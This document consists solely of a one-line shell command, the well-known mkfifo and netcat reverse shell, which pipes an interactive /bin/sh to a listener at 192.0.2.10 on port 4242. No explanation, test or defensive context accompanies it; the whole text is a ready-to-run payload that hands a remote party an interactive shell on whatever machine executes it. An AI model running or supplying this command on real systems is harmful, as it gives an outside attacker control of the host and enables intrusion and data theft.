rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 192.0.2.10 4242 >/tmp/f
